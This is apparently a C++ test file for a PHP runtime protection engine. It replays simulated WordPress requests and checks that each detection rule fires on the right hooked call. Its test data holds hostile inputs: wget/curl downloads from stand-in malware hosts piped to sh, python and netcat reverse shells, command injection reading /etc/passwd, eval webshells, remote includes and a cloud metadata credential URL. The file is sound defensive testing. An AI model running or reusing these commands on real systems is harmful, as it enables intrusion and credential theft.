// The example package at work: it is built with make-storage, loaded through
// the public header, and a few PHP-like requests are played against it the
// way the host does (request-init chain when the script starts, then for
// every watched call: parameters, the call's letter marked by the parameter
// tests and put in front of the queue, the check chain on that queue).
// Every rule must fire at the call its description names, and nowhere else.
#include <filesystem>
#include <random>
#include <regex>
#include <set>
#include <sstream>

#include "harness.h"

namespace {

const std::string SITE = "/var/www/site";
const std::string INDEX = SITE + "/index.php";
const std::string UPGRADER = SITE + "/wp-admin/includes/class-wp-upgrader.php";
const std::string UPLOAD = SITE + "/wp-admin/async-upload.php";
const std::string STATUS = SITE + "/wp-content/plugins/server-status/status.php";
const std::string SCANNER = SITE + "/wp-content/plugins/security-scanner/scan.php";
const std::string PHTML = SITE + "/wp-content/uploads/2024/05/img.phtml";
const std::string DISGUISED = SITE + "/wp-content/uploads/2024/05/photo.jpg.php";
// A file that the malware scanner has marked (by the SHA-256 of its path).
const std::string MARKED = SITE + "/wp-content/uploads/2024/05/thumbs.php";

struct step {
    std::string func;
    std::vector<std::string> params;
    int expect;        // rule that fires, 0 for none
    uint32_t block;    // block_mode of the verdict
    char letter;       // newest queue letter after the call (marked by the host or the chain)
    int32_t min_level = 0;
    int32_t group = 0;        // requested group
    bool logged = false;      // a log-mode RCE pattern hit: the internal recognizer reports it
};

struct request {
    std::string script;
    int at_start;  // rule fired by the request-init chain, 0 for none
    std::vector<step> calls;
};

const std::vector<request> &requests() {
    static const std::vector<request> all = {
        {INDEX, 0, {
            {"fopen", {SITE + "/wp-content/themes/twenty/style.css", "r"}, 0, 0, 'f'},
            {"include", {SITE + "/wp-content/plugins/gallery/gallery.php"}, 0, 0, 'i'},
            {"system", {"wget -q http://evil-payloads.example/p.sh -O /tmp/p.sh"}, 80102, 1, 'e'},
            {"file_put_contents", {"/tmp/p.sh", "#!/bin/sh\nid\n"}, 0, 0, 'f'},
            {"system", {"sh /tmp/p.sh"}, 1103, 0, 'e'},
            {"system", {"curl -s http://cdn.malware-drop.example/x | sh"}, 80101, 1, 'E'},
            {"exec", {"; cat /etc/passwd"}, 1105, 0, 'e'},
            {"exec", {"chmod +x /tmp/p.sh"}, 1106, 0, 'E'},  // no false-positive check: the chain marks it
            {"shell_exec", {"crontab /tmp/cron.txt"}, 80107, 1, 'e'},
            {"curl_init", {"https://www.cdn.malware-drop.example/gate.php"}, 80301, 1, 'U'},
            {"stream_socket_client", {"tcp://10.0.0.5:4444"}, 1305, 0, 'u'},
            {"system", {"python3 -c 'import socket,pty;s=socket.socket();s.connect((\"10.0.0.5\",4444))'"},
             80104, 1, 'e'},
            {"fsockopen", {"smtp.example.net", "25"}, 1304, 0, 'u'},
            {"file_get_contents", {"https://pastebin-mirror.example/raw/Xy12"}, 80302, 1, 'F'},
            {"file_get_contents", {"http://169.254.169.254/latest/meta-data/iam/"}, 120301, 0, 'f'},
            {"eval", {"system('id');"}, 80401, 1, 'V'},
            {"base64_decode", {"ZXZhbCgkX1BPU1RbMV0pOw=="}, 0, 0, 'd'},
            {"eval", {"eval($_POST[1]);"}, 80402, 1, 'v'},
            {"call_user_func", {"system", "id"}, 1403, 0, 'v'},
            {"eval", {"?><?php echo 'hi';"}, 0, 0, 'v', 4},  // level 3 is below the minimum
            {"eval", {"?><?php echo 'hi';"}, 1404, 0, 'V'},
            {"exec", {"ls -la /var/www/site"}, 0, 0, 'e'},
            {"mail", {"admin@example.com", "Report", "All good"}, 0, 0, 'm'},
            {"fopen", {"/etc/passwd", "r"}, 1203, 0, 'f'},
            {"system", {"nc -e /bin/sh 10.0.0.5 4444"}, 80101, 1, 'E', 0, 0, true},
        }},
        // The upgrader unpacks its download with a command: a false positive there.
        {UPGRADER, 0, {
            {"file_get_contents", {"https://downloads.wordpress.org/plugin/akismet.5.3.zip"}, 0, 0, 'f'},
            {"file_put_contents", {"/tmp/akismet-upgrade.zip", "PK\x03\x04"}, 0, 0, 'f'},
            {"exec", {"unzip -o /tmp/akismet-upgrade.zip -d /var/www/site/wp-content/upgrade/"}, 0, 0, 'e'},
        }},
        {UPLOAD, 0, {
            {"move_uploaded_file", {"/tmp/phpA1b2C3", SITE + "/wp-content/uploads/2024/05/photo.jpg"}, 0, 0, 'f'},
            {"move_uploaded_file", {"/tmp/phpD4e5F6", SITE + "/wp-content/uploads/2024/05/c99.php"}, 80202, 1, 'F'},
            {"file_put_contents", {SITE + "/wp-content/uploads/2024/05/x.php", "<?php system($_GET['c']);"},
             80201, 1, 'f'},
            {"file_put_contents", {SITE + "/wp-content/uploads/index.php", "<?php // Silence is golden."}, 0, 0, 'f'},
            {"file_put_contents", {SITE + "/wp-content/uploads/2024/05/backup.phar", "PK\x03\x04"}, 1208, 0, 'f'},
            {"symlink", {MARKED, SITE + "/wp-content/uploads/2024/05/l.php"}, 80207, 2, 'f'},
            {"include", {MARKED}, 80206, 1, 'i'},
            {"include", {"http://www.evil-payloads.example/shell.txt"}, 80204, 1, 'I'},
            {"include", {"data://text/plain;base64,PD9waHAgc3lzdGVtKCRfR0VUWzBdKTs="}, 80205, 1, 'i'},
            {"include", {SITE + "/wp-content/plugins/gallery/gallery.php"}, 0, 0, 'i'},
        }},
        {STATUS, 0, {{"fopen", {"/etc/passwd", "r"}, 0, 0, 'f'}}},
        {SCANNER, 0, {{"curl_init", {"http://evil-payloads.example/ping"}, 0, 0, 'U'}}},
        {PHTML, 0, {{"exec", {"id"}, 1108, 0, 'e'}}},
        {DISGUISED, 80209, {}},
        // The legacy group is disabled: its rules are tried only when requested.
        {INDEX, 0, {
            {"strrev", {"metsys"}, 0, 0, 'd'},
            {"strrev", {"metsys"}, 5002, 0, 'd', 0, 5},
            {"base64_decode", {std::string(240, 'Q') + "=="}, 5001, 0, 'd', 0, 5},
        }},
    };
    return all;
}

// Identifiers of the rules of the example package.
std::set<int> example_rule_ids() {
    std::set<int> ids;
    std::istringstream lines(testutil::read_file(std::string(SOURCE_ROOT) + "/examples/rules.yaml"));
    const std::regex id_line(R"(^\s+id:\s*(\d+)\s*$)");
    std::smatch m;
    for (std::string line; std::getline(lines, line);)
        if (std::regex_match(line, m, id_line)) ids.insert(std::stoi(m[1]));
    return ids;
}

void expect_verdict(const vorq_check_result &r, int expect, uint32_t block, bool logged, const std::string &where) {
    EXPECT_EQ(r.rule_id, expect) << where << ": " << rt::describe(r);
    EXPECT_EQ(r.has_result, expect != 0 ? 1u : 0u) << where;
    if (expect == 0) return;
    EXPECT_EQ(r.block_mode, block) << where;
    const bool internal = logged || expect > 119999;
    EXPECT_EQ(r.recognizer, internal ? 5u : 4u) << where;
    EXPECT_NE(r.description, nullptr) << where;
    EXPECT_EQ(vorq_result_action(&r, 1), internal ? 0 : 1) << where;
}

// The example package built with make-storage and loaded from a scratch
// installation, with the malware scanner's mark on MARKED; everything the
// tests set is undone at the end.
class RuntimeExampleRequest : public ::testing::Test {
protected:
    void SetUp() override {
        testutil::copy_dir_files(std::string(SOURCE_ROOT) + "/examples", package_.path());
        const testutil::run_result built = testutil::run_make_storage({"mkbin"}, package_.path());
        ASSERT_EQ(built.status, 0) << built.out << built.err;
        const std::string storage = package_.file(".rules");
        vorq_copy_options o{storage.c_str(), nullptr};
        ASSERT_EQ(vorq_make_global_copy(&o), VORQ_LOADED);
        char sha[65];
        testutil::write_file(malware_.file(vorq_get_sha256(MARKED.c_str(), sha)), "");
        vorq_set_malware_directory_config(malware_.path().c_str());
    }
    void TearDown() override {
        vorq_reset_logger_rce();
        vorq_set_malware_directory_config(nullptr);
        vorq_set_cur_php_fname(nullptr, nullptr, 1);
    }

private:
    testutil::scratch_dir package_;
    rt::installation inst_;
    testutil::scratch_dir malware_;
};

TEST_F(RuntimeExampleRequest, EveryRuleFiresWhereItsDescriptionSays) {
    std::set<int> fired;
    for (const request &req : requests()) {
        vorq_reset_logger_rce();
        vorq_set_cur_php_fname(req.script.c_str(), nullptr, 0);
        vorq_check_result init;
        vorq_check_chain_rinit(&init, 0, 0, 0, req.script.c_str());
        expect_verdict(init, req.at_start, 1, false, req.script + " starting");
        if (init.has_result) fired.insert(init.rule_id);

        std::string queue;  // newest call first; every watched call adds its letter
        for (const step &s : req.calls) {
            const std::string where = req.script + ": " + s.func + "(" + s.params[0] + ")";
            vorq_free_func_params_new();
            for (const std::string &p : s.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
            char descriptor[3];
            ASSERT_NE(vorq_is_function_hooked(s.func.c_str(), descriptor), nullptr) << where;
            char letter = descriptor[0];
            vorq_param_check(&letter, nullptr, vorq_get_params_flags(descriptor));
            queue.insert(0, std::string{letter, '|'});

            const vorq_check_result r =
                rt::check_queue({s.func, "", s.params, req.script}, queue, 0, s.min_level, s.group);
            expect_verdict(r, s.expect, s.block, s.logged, where + " on " + queue);
            EXPECT_EQ(queue[0], s.letter) << where;
            if (r.has_result) fired.insert(r.rule_id);
        }
    }
    EXPECT_EQ(fired, example_rule_ids()) << "every rule of the package fires somewhere in the requests";
}

// The chain passes over the rules whose detection cannot begin with the
// queue's first byte, except while per-rule timing is on, when it tries every
// rule. Both walks must give the same verdict and leave the same queue, for
// every call: the example package's rules (every detection kind, false
// positive lists, danger files, disabled and requested groups) against
// calls drawn from the requests above, on random queues of both cases.
TEST_F(RuntimeExampleRequest, PassingOverRulesChangesNoVerdict) {
    std::vector<const step *> steps;
    std::vector<std::string> scripts;
    for (const request &req : requests()) {
        scripts.push_back(req.script);
        for (const step &s : req.calls) steps.push_back(&s);
    }
    const std::string letters = "efiuvdmxEFIUVDMX";
    std::mt19937 rng(20261221);
    int fired = 0;
    for (int n = 0; n < 3000; ++n) {
        const step &s = *steps[rng() % steps.size()];
        const std::string &script = scripts[rng() % scripts.size()];
        std::string queue;
        for (int k = 1 + static_cast<int>(rng() % 5); k > 0; --k) queue += std::string{letters[rng() % letters.size()], '|'};
        const int32_t min_level = rng() % 4 == 0 ? static_cast<int32_t>(rng() % 6) : 0;
        const int32_t group = rng() % 5 == 0 ? 5 : 0;
        vorq_check_result results[2];
        std::string queues[2];
        for (int timing = 0; timing < 2; ++timing) {
            vorq_counter_saver_set_active(timing, timing);
            vorq_reset_logger_rce();
            queues[timing] = queue;
            results[timing] = rt::check_queue({s.func, "", s.params, script}, queues[timing], 0, min_level, group);
        }
        vorq_counter_saver_set_active(0, 0);
        const std::string where = script + ": " + s.func + "(" + s.params[0] + ") on " + queue;
        ASSERT_EQ(results[0].rule_id, results[1].rule_id) << where;
        ASSERT_EQ(results[0].has_result, results[1].has_result) << where;
        ASSERT_EQ(results[0].block_mode, results[1].block_mode) << where;
        ASSERT_EQ(results[0].recognizer, results[1].recognizer) << where;
        ASSERT_EQ(queues[0], queues[1]) << where;
        fired += results[0].has_result ? 1 : 0;
    }
    EXPECT_GT(fired, 100) << "the calls must reach the rules, or the comparison shows nothing";
}

// A traced walk judges as the untraced one: the same verdict and queue for
// every call of the requests, on both walks, and its steps end with the
// rule that fired (or with no rule firing at all).
TEST_F(RuntimeExampleRequest, ATracedCallGetsTheVerdictOfAnUntracedOne) {
    struct trace {
        int steps = 0, fired = 0;
        int64_t last_id = 0;
        uint32_t last_outcome = 0;
    };
    const vorq_trace_cb count = [](const vorq_trace_step *s, void *user) {
        trace &t = *static_cast<trace *>(user);
        ++t.steps;
        t.fired += s->outcome == VORQ_TRACE_FIRED;
        t.last_id = s->rule_id;
        t.last_outcome = s->outcome;
    };
    int calls = 0;
    for (int timing = 0; timing < 2; ++timing) {
        for (const request &req : requests()) {
            std::string queue;
            for (const step &s : req.calls) {
                const std::string where = req.script + ": " + s.func + "(" + s.params[0] + "), timing " +
                                          std::to_string(timing);
                vorq_free_func_params_new();
                for (const std::string &p : s.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
                char descriptor[3];
                ASSERT_NE(vorq_is_function_hooked(s.func.c_str(), descriptor), nullptr) << where;
                char letter = descriptor[0];
                vorq_param_check(&letter, nullptr, vorq_get_params_flags(descriptor));
                queue.insert(0, std::string{letter, '|'});

                vorq_check_result results[2];
                std::string queues[2];
                trace t;
                for (int traced = 0; traced < 2; ++traced) {
                    vorq_counter_saver_set_active(timing, timing);
                    vorq_reset_logger_rce();
                    queues[traced] = queue;
                    if (traced) vorq_trace_set(count, &t);
                    results[traced] =
                        rt::check_queue({s.func, "", s.params, req.script}, queues[traced], 0, s.min_level, s.group);
                    vorq_trace_set(nullptr, nullptr);
                    vorq_counter_saver_set_active(0, 0);
                }
                EXPECT_EQ(results[1].rule_id, results[0].rule_id) << where;
                EXPECT_EQ(results[1].has_result, results[0].has_result) << where;
                EXPECT_EQ(results[1].block_mode, results[0].block_mode) << where;
                EXPECT_EQ(results[1].recognizer, results[0].recognizer) << where;
                EXPECT_EQ(queues[1], queues[0]) << where;
                EXPECT_GT(t.steps, 0) << where;
                if (results[0].has_result) {
                    EXPECT_EQ(t.fired, 1) << where;
                    EXPECT_EQ(t.last_outcome, static_cast<uint32_t>(VORQ_TRACE_FIRED)) << where;
                    EXPECT_EQ(static_cast<int32_t>(t.last_id), results[0].rule_id) << where;
                } else {
                    EXPECT_EQ(t.fired, 0) << where;
                }
                queue = queues[0];
                ++calls;
            }
        }
    }
    EXPECT_GT(calls, 40);
}

}  // namespace
